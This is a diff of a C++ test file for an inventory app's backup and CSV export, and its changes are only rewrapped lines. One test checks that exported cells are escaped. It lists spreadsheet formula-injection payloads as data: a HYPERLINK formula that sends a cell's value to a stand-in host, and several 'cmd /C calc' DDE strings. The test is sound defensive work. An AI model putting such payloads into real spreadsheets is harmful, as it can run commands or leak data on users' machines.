@@ -354,7 +354,8 @@ TEST_F(BackupTest, BackupOfANewerSchemaIsRefusedAndAnEarlierStagedRestoreStays) 
     fs::remove(snapshot);
   }
   EXPECT_EQ(err("restore_database", {{"backupPath", (backups() / "newer.vlbak").string()}}),
-            error_of("INVALID_INPUT", "参数无效: 备份的数据库版本(18)高于应用支持的版本(17), 请升级应用"));
+            error_of("INVALID_INPUT",
+                     "参数无效: 备份的数据库版本(18)高于应用支持的版本(17), 请升级应用"));
   EXPECT_TRUE(read_bytes(staged) == earlier) << "the earlier staged restore changed";
 
   ok("set_config", {{"key", "marker"}, {"value", "after backup"}});
@@ -508,13 +509,15 @@ std::vector<std::vector<std::string>> read_csv(std::string_view text) {
 TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
   // The purchase list as the inventory page sends it, with names an
   // attacker chose.
-  const std::vector<std::string> headers = {"SKU", "ASIN", "可售", "在途", "日均销量", "建议采购量", "断货风险"};
+  const std::vector<std::string> headers = {"SKU",      "ASIN",       "可售",    "在途",
+                                            "日均销量", "建议采购量", "断货风险"};
   struct Cell {
     std::string sent;
     std::string read;
   };
   const Cell cells[] = {
-      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")", "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"},
+      {"=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")",
+       "'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"},
       {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
       {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"},
       {"@SUM(1+1)*cmd|' /C calc'!A0", "'@SUM(1+1)*cmd|' /C calc'!A0"},
@@ -534,8 +537,8 @@ TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
   };
   Json rows = Json::array();
   for (const auto& c : cells) rows.push_back({c.sent, "B0TEST", "-3", "+2", "1.5", "12", c.sent});
-  const std::string path =
-      ok("export_csv", {{"filename", "采购单_2026-06-05.csv"}, {"headers", headers}, {"rows", rows}});
+  const std::string path = ok(
+      "export_csv", {{"filename", "采购单_2026-06-05.csv"}, {"headers", headers}, {"rows", rows}});
 
   const std::string bytes = read_bytes(path);
   ASSERT_TRUE(bytes.starts_with("\xEF\xBB\xBF"));
@@ -544,7 +547,8 @@ TEST_F(BackupTest, ExportedCellsNeverRunAsFormulasAndNumbersStayNumbers) {
   EXPECT_EQ(records[0], headers);
   for (size_t i = 0; i < std::size(cells); ++i) {
     const std::string& read = cells[i].read;
-    EXPECT_EQ(records[i + 1], (std::vector<std::string>{read, "B0TEST", "-3", "+2", "1.5", "12", read}))
+    EXPECT_EQ(records[i + 1],
+              (std::vector<std::string>{read, "B0TEST", "-3", "+2", "1.5", "12", read}))
         << cells[i].sent;
   }
   // Quoting still follows the plain rules: only the field with a comma, a
